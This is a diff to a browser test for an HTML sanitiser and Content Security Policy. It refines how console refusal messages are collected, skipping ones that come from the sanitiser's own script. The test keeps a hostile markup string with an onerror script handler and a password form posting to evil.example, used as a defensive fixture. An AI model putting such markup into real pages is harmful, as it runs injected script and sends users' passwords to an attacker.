@@ -12,10 +12,16 @@ afterAll(async () => {
 
 const HOSTILE = 'Mal <img src="x" onerror="window.__ran=1"><form action="https://evil.example"><input type="password" name="p"></form><b style="position:fixed">hecho</b>';
 
-/** Console lines Chromium writes when markup with a handler reached a live element and the page's policy stopped it. */
+/**
+ * Console lines Chromium writes when markup with a handler reached a live element and the page's
+ * policy stopped it. Chromium 156 also writes one when the sanitiser's own inert parse (a
+ * DOMParser document, where nothing runs) meets the handler it is about to remove: that line
+ * names the sanitiser's chunk, and only it, as its source.
+ */
 function refusals(page: Page): string[] {
   const lines: string[] = [];
   page.on('console', (message) => {
+    if (/\/assets\/sanitize-[\w-]+\.js$/.test(message.location().url)) return;
     if (/Refused to (execute|run)|Content Security Policy/i.test(message.text())) lines.push(message.text());
   });
   return lines;
